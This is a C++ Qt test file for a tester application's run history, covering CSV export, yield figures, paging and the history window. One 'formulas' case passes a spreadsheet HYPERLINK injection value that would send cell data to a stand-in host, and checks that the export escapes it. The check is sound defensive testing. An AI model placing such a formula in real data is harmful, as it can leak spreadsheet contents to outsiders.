// The history through the real programs: every console self-test kept, whatever its outcome,
// and read back as CSV, as a yield, and as the report it first made; the history window over
// the same file.
#include "ApplicationIdentity.h"
#include "Cases.h"
#include "ConsoleRuns.h"
#include "FileText.h"
#include "HistoryDb.h"
#include "HistoryLink.h"
#include "HistoryModel.h"
#include "HistoryRuns.h"
#include "HistorySettings.h"
#include "HistoryWindow.h"
#include "ReportWindow.h"
#include "SimProcess.h"
#include "YieldBars.h"

#include <QComboBox>
#include <QLineEdit>
#include <QTableView>
#include <QTableWidget>
#include <QtTest>

using namespace std::chrono_literals;

namespace {

// A serial number that fails in a station's slot and then passes the next day, one that passes,
// one with an ERROR before its pass.
void seed(const QString &path)
{
    struct Seeded {
        const char *id, *serial, *started;
        procedures::Outcome outcome;
        const char *failed, *slot;
    };
    const Seeded runs[] = {
        {"r1", "A", "2026-03-02T09:00:00Z", procedures::Outcome::Fail, "relay 3 stuck on, input 2",
         "COM 3"},
        {"r2", "B", "2026-03-02T10:00:00Z", procedures::Outcome::Pass, "", ""},
        {"r3", "C", "2026-03-02T11:00:00Z", procedures::Outcome::Error, "", ""},
        {"r4", "A", "2026-03-03T09:00:00Z", procedures::Outcome::Pass, "", ""},
        {"r5", "C", "2026-03-03T10:00:00Z", procedures::Outcome::Pass, "", ""},
    };
    QString error;
    const auto db = HistoryDb::openLocal(path, &error);
    QVERIFY2(db, qPrintable(error));
    for (const Seeded &s : runs) {
        records::RunRecord run = historyRun(s.id, s.serial, utc(s.started), s.outcome, "S1");
        run.operatorName = "Ann";
        run.failed = s.failed;
        run.slot = s.slot;
        QVERIFY2(db->store(run, &error), qPrintable(error));
    }
}

const QRegularExpression RunLine(QStringLiteral(
    "^\\d{4}-\\d\\d-\\d\\dT\\d\\d:\\d\\d:\\d\\d\\+00:00,(.*),[0-9a-f]{8}-[0-9a-f]{4}-[0-9a-f]{4}-"
    "[0-9a-f]{4}-[0-9a-f]{12},$")); // on the one port, no slot

const QStringList Who{"--serial", "SN \"7\", rev B", "--operator", "Ann", "--station", "bench 2"};

// Row: serial to failed, %1 the host; empty, no row.
const struct {
    const char *name;
    QStringList simulator, options;
    int exitCode;
    const char *row;
} KeptCases[] = {
    {"fail", QStringList{"--stuck-relay", "6"}, Who, 1,
     "\"SN \"\"7\"\", rev B\",Ann,bench 2,FAIL,relay 6 does not switch on"},
    {"no port", {}, {"--port", "7", "--serial", "X"}, 2, "X,,%1,ERROR,"},
    {"no history", {}, {"--no-history"}, 0, ""},
    {"formulas",
     {},
     {"--serial", "=HYPERLINK(\"http://x/?\"&B2,\"SN\")", "--operator", "@A", "--station", "-1"},
     0,
     "\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"SN\"\")\",'@A,'-1,PASS,"},
};

const QString Yield = "day,runs,pass,fail,error,aborted,first_pass_yield,final_yield\n";
const QString Runs = "started,serial,operator,station,outcome,failed,id,slot\n";

const struct {
    const char *name, *arguments;
    QString out;
} ReadCases[] = {
    {"yield", "--yield",
     Yield + "2026-03-02,3,1,1,1,0,0.500,1.000\n2026-03-03,2,2,0,0,0,1.000,1.000\n"},
    {"yield of a serial whose error comes first", "--yield --serial C",
     Yield + "2026-03-02,1,0,0,1,0,,\n2026-03-03,1,1,0,0,0,1.000,1.000\n"},
    {"failures", "--history --outcome FAIL --until 2026-03-02",
     Runs + "2026-03-02T09:00:00+00:00,A,Ann,S1,FAIL,\"relay 3 stuck on, input 2\",r1,COM 3\n"},
};

} // namespace

class KeptRunsTest : public QObject {
    Q_OBJECT

private slots:
    // Each run leaves one row whatever its outcome; that its record makes its report again as it
    // was first made, the history window shows below.
    void everyConsoleRunIsKept_data() { addCaseRows(KeptCases); }
    void everyConsoleRunIsKept()
    {
        const auto &[name, simulator, options, exitCode, expected] = fetchCase(KeptCases);
        QString row = expected;
        QTemporaryDir home;
        SimProcess sim(simulator);
        QVERIFY(sim.ready());
        const Run test = cli(home, QStringList{"--self-test"} + options);
        QCOMPARE(test.exitCode, exitCode);

        const Run history = cli(home, {"--history"});
        QCOMPARE(history.exitCode, 0);
        QStringList lines = history.out.split('\n');
        QCOMPARE(lines.takeFirst(), "started,serial,operator,station,outcome,failed,id,slot");
        QCOMPARE(lines.takeLast(), QString());
        QCOMPARE(lines.size(), row.isEmpty() ? 0 : 1);
        if (row.isEmpty())
            return;
        const QRegularExpressionMatch match = RunLine.match(lines.front());
        QVERIFY2(match.hasMatch(), qPrintable(lines.front()));
        QCOMPARE(match.captured(1), row.replace("%1", QSysInfo::machineHostName()));

    }

    void consoleReadsTheHistory_data() { addCaseRows(ReadCases); }
    void consoleReadsTheHistory()
    {
        const auto &[name, arguments, out] = fetchCase(ReadCases);
        QTemporaryDir home;
        seed(historyFile(home));
        const Run read = cli(home, words(arguments));
        QCOMPARE(read.exitCode, 0);
        QCOMPARE(read.out, out);
    }

    // However far the view scrolls, only a few pages are kept, and rows stay newest first
    // across the pages' edges.
    void theRunListKeepsAFewPages()
    {
        QTemporaryDir home;
        const auto db = HistoryDb::openLocal(home.filePath("h.sqlite"), nullptr);
        QVERIFY(db);
        const int runs = 3 * HistoryModel::PageSize * int(HistoryModel::PagesKept) / 2;
        for (int n = 0; n < runs; ++n)
            QVERIFY(db->store(historyRun(std::to_string(100000 + n), "SN",
                                         utc("2026-12-01T08:00:00Z") + std::chrono::seconds(n)),
                              nullptr));
        HistoryModel model;
        model.show(db.get(), {});
        QCOMPARE(model.rowCount(), runs);
        for (int row = 0; row < runs; row += 37) {
            QCOMPARE(model.idAt(row), QString::number(100000 + runs - 1 - row));
            QVERIFY(model.rowsKept() <= HistoryModel::PagesKept * HistoryModel::PageSize);
        }
        QCOMPARE(model.idAt(runs - 1), "100000");
    }

    // The window over the file both programs share: it lists, filters, and shows a run's report
    // as the run first wrote it.
    void historyWindow()
    {
        QTemporaryDir home;
        SimProcess sim({"--stuck-relay", "6"});
        QVERIFY(sim.ready());
        const QString html = home.filePath(QStringLiteral("report.html"));
        QCOMPARE(cli(home, {"--self-test", "--serial", "SN-61", "--html", html}).exitCode, 1);
        QCOMPARE(cli(home, {"--self-test", "--serial", "SN-62", "--port", "7"}).exitCode, 2);

        qputenv("XDG_DATA_HOME", home.filePath(QStringLiteral("data")).toLocal8Bit());
        qputenv("XDG_CONFIG_HOME", home.filePath(QStringLiteral("config")).toLocal8Bit());
        setApplicationIdentity();
        HistoryLink link;
        HistoryWindow window(link);
        window.show();
        QCOMPARE(window.windowTitle(), "RZM-530 Test History");
        auto *runs = window.findChild<QTableView *>(QStringLiteral("runs"));
        QCOMPARE(runs->model()->rowCount(), 2);
        QCOMPARE(runs->model()->index(0, 1).data().toString(), "SN-62"); // newest first
        QCOMPARE(runs->model()->index(0, HistoryModel::Outcome).data().toString(),
                 "ERROR"); // judged nothing
        // The yield's bars are drawn from the days its table shows, filtered alike.
        const auto *yield = window.findChild<QTableWidget *>(QStringLiteral("yield"));
        const auto *bars = window.findChild<YieldBars *>();
        const auto barsAreTheTable = [&] {
            const std::vector<figures::DayYield> &days = bars->days();
            bool same = int(days.size()) == yield->rowCount();
            for (int row = 0; same && row < yield->rowCount(); ++row) { // newest first
                const figures::DayYield &d = days[days.size() - 1 - std::size_t(row)];
                same = yield->item(row, 1)->text() == QString::number(d.runs) &&
                       yield->item(row, 6)->text() == YieldBars::percent(d.firstPassYield());
            }
            return same;
        };
        QVERIFY(barsAreTheTable());
        QCOMPARE(bars->days().at(0).runs, 2);

        window.findChild<QLineEdit *>(QStringLiteral("serial"))->setText(QStringLiteral("-61"));
        QTRY_COMPARE(runs->model()->rowCount(), 1);
        QVERIFY(barsAreTheTable());
        QCOMPARE(bars->days().at(0).runs, 1);
        window.findChild<QComboBox *>(QStringLiteral("outcome"))->setCurrentText("ERROR");
        QCOMPARE(runs->model()->rowCount(), 0);
        QVERIFY(barsAreTheTable());
        window.findChild<QComboBox *>(QStringLiteral("outcome"))->setCurrentText("FAIL");
        QCOMPARE(runs->model()->index(0, HistoryModel::Failed).data().toString(),
                 "relay 6 does not switch on");
        QCOMPARE(runs->model()->index(0, HistoryModel::Outcome).data().toString(),
                 "FAIL (digital and analog inputs not tested)"); // the verdict line's words

        window.openReport(0);
        auto *report = window.findChild<ReportWindow *>();
        QVERIFY(report && report->isVisible());
        QCOMPARE(report->html().toUtf8(), fileBytes(html));

        // A server that cannot be reached: the window goes on with this computer's runs, says
        // how many wait, and keeps no password.
        HistorySettings settings = HistorySettings::load();
        settings.server = "postgresql://qa:s3cret@127.0.0.1:1/history";
        settings.save();
        QVERIFY(!fileBytes(home.filePath("config/rzm530/RZM-530 Tester.conf")).contains("s3cret"));
        link.settingsChanged();
        QCOMPARE(runs->model()->rowCount(), 1);
        const auto *status = window.findChild<QLabel *>(QStringLiteral("status"));
        QTRY_VERIFY2(status->text().contains("cannot be reached"), qPrintable(status->text()));
        QVERIFY2(status->text().contains("2 runs of this computer wait"),
                 qPrintable(status->text()));
    }
};

QTEST_MAIN(KeptRunsTest)
#include "tst_kept_runs.moc"
